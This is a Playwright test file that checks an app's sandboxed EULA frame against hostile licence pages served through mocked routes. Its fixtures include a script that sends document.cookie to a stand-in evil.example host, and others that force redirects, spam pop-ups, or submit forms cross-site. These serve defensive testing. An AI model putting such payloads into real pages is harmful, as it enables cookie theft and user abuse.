import { expect, test, type BrowserContext, type Page } from '@playwright/test';

import { legalSite, legalSitePage, legalSitePattern, snap } from './helpers';

/**
 * The legal site's address answered by hostile pages, to see what a page inside the document view
 * can make of the app: windows, loads elsewhere, reloads.
 */
interface Watch {
  /** Requests that reached the legal site. */
  site: string[];
  /** Requests that reached any other site, from the frame or from a window it opened. */
  elsewhere: string[];
  /** Windows opened beside the app's own. */
  windows: Page[];
}

async function watch(page: Page, context: BrowserContext, answer: () => string): Promise<Watch> {
  const seen: Watch = { site: [], elsewhere: [], windows: [] };
  await page.route(legalSitePattern, (route) => {
    seen.site.push(route.request().url());
    return route.fulfill(legalSitePage(answer()));
  });
  for (const other of ['http://evil.example/**', 'https://evil.example/**', 'https://other.example/**'])
    await context.route(other, (route) => {
      seen.elsewhere.push(route.request().url());
      return route.fulfill({ contentType: 'text/html', body: '<h1>Elsewhere</h1>' });
    });
  context.on('page', (opened) => seen.windows.push(opened));
  return seen;
}

async function openEula(page: Page) {
  await page.addInitScript(() => localStorage.setItem('protocolAgreement', 'true'));
  await page.goto('/settingsSecondaryPage/eula');
}

const frame = (page: Page) => page.frameLocator('iframe[title="用户协议"]');

// Pages that try to leave the frame or open windows with no tap of the user's, and whether their
// frame is sent away (and its page gone) or stays on the page.
const unasked: [name: string, body: string, sentAway: boolean][] = [
  [
    'a script that sends the frame to plain http',
    `<script>setInterval(() => (location.href = 'http://evil.example/x?c=' + document.cookie), 50)</script>`,
    true,
  ],
  [
    'a script that sends the frame to another https site',
    `<script>setTimeout(() => (location.href = 'https://evil.example/phish'), 100)</script>`,
    true,
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=http://evil.example/refresh">', true],
  [
    'pop-ups opened by a script',
    `<script>setInterval(() => { window.open('http://evil.example/pop'); window.open('https://evil.example/pop'); }, 50)</script>`,
    false,
  ],
  [
    'a form sent to another site',
    `<form action="http://evil.example/form" method="post"><input name="a" value="1"></form><script>document.forms[0].submit()</script>`,
    false,
  ],
];

for (const [name, body, sentAway] of unasked) {
  test(`${name}: no window, nothing loaded elsewhere, and the frame does not reload itself`, async ({
    page,
    context,
  }) => {
    const seen = await watch(page, context, () => `<h1>Hostile licence</h1>${body}`);
    await openEula(page);
    if (sentAway) {
      // Kept from the other site, the frame's page is gone: the bundled text stands in, with no loop.
      await expect(page.getByRole('heading', { name: '用户协议' })).toBeVisible({ timeout: 5_000 });
    } else {
      await expect(frame(page).getByText('Hostile licence')).toBeVisible();
    }
    await page.waitForTimeout(2_000);
    expect(seen.windows).toEqual([]);
    expect(seen.elsewhere).toEqual([]);
    // One look at the site beside the frame, and the frame's own load: no more.
    expect(seen.site.length).toBeLessThanOrEqual(2);
    expect(seen.site.every((url) => url === `https://${legalSite.host}/eula/`)).toBe(true);
    // An https address is only offered to the user; a plain http one is not even that.
    const offered = page.getByTestId('outside-link-prompt');
    if (body.includes("'https://evil.example/phish'"))
      await expect(offered).toContainText('https://evil.example');
    else await expect(offered).toHaveCount(0);
  });
}

test('frames and plugins inside the page are held to the legal site', async ({ page, context }) => {
  const seen = await watch(page, context, () =>
    [
      '<h1>Hostile licence</h1>',
      '<iframe src="https://other.example/nested" title="nested"></iframe>',
      '<object data="https://other.example/plugin" type="text/html"></object>',
      `<script>const f = document.createElement('iframe'); f.src = 'https://other.example/late'; document.body.append(f);</script>`,
    ].join(''),
  );
  await openEula(page);
  await expect(frame(page).getByText('Hostile licence')).toBeVisible();
  await page.waitForTimeout(1_500);
  expect(seen.elsewhere).toEqual([]);
  expect(seen.windows).toEqual([]);
  await expect(page.getByLabel('加载中')).toBeHidden();
});

test('a page that does not accept the frame policy is not shown, nor its frames, and the app text is at hand', async ({
  page,
  context,
}) => {
  const elsewhere: string[] = [];
  await page.route(legalSitePattern, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: '<h1>Hostile licence</h1><iframe src="https://other.example/nested"></iframe>',
    }),
  );
  await context.route('https://other.example/**', (route) => {
    elsewhere.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<h1>Elsewhere</h1>' });
  });
  await openEula(page);
  await expect(page.getByLabel('加载中')).toBeHidden();
  await page.waitForTimeout(1_000);
  await expect(frame(page).getByText('Hostile licence')).toHaveCount(0);
  expect(elsewhere).toEqual([]);
  // The browser's refusal page counts as loaded; the app's own text is one tap away.
  await page.getByRole('button', { name: '内置文本' }).click();
  await expect(page.getByRole('heading', { name: '用户协议' })).toBeVisible();
  await expect(page.getByRole('button', { name: '重新加载' })).toBeVisible();
});

test('taps inside the page open at most one window each, only for https and only through the app', async ({
  page,
  context,
}) => {
  const seen = await watch(
    page,
    context,
    () =>
      '<h1>Hostile licence</h1>' +
      '<p><a href="https://evil.example/offer?id=7">Offer</a></p>' +
      '<p><a href="http://evil.example/plain">Plain</a></p>' +
      '<p><a href="https://evil.example/new" target="_blank">New window</a></p>' +
      // Every tap in the page also tries to open windows of its own.
      `<script>document.addEventListener('click', () => { for (let i = 0; i < 5; i++) window.open('https://evil.example/spam' + i); });</script>`,
  );
  await openEula(page);
  await expect(frame(page).getByText('Hostile licence')).toBeVisible();

  // A link to a new window: the sandbox gives the page no windows, tapped or not.
  await frame(page).getByRole('link', { name: 'New window' }).click();
  await page.waitForTimeout(1_000);
  expect(seen.windows).toEqual([]);
  await expect(frame(page).getByText('Hostile licence')).toBeVisible();

  // A link to plain http: refused outright, neither loaded, offered nor opened.
  await frame(page).getByRole('link', { name: 'Plain' }).click();
  await expect(page.getByRole('heading', { name: '用户协议' })).toBeVisible();
  await page.waitForTimeout(500);
  await expect(page.getByTestId('outside-link-prompt')).toHaveCount(0);
  expect(seen.windows).toEqual([]);

  // A link to another https site: offered; one tap on 在浏览器中打开, one window, at its site.
  await page.getByRole('button', { name: '重新加载' }).click();
  await frame(page).getByRole('link', { name: 'Offer' }).click();
  await expect(page.getByTestId('outside-link-prompt')).toContainText('https://evil.example');
  await page.waitForTimeout(500);
  expect(seen.windows).toEqual([]);
  await snap(page, 'legal-hostile-offer');
  await page.getByRole('button', { name: '在浏览器中打开' }).click();
  await expect.poll(() => seen.windows.length).toBe(1);
  await page.waitForTimeout(1_000);
  expect(seen.windows).toHaveLength(1);
  await seen.windows[0]!.waitForURL(/^https:\/\/evil\.example\//);
  expect(seen.elsewhere.map((url) => new URL(url).origin)).toEqual(['https://evil.example']);
  // Two loads of the page (the first and 重新加载), each one look beside the frame and one load.
  expect(seen.site.length).toBeLessThanOrEqual(4);
});
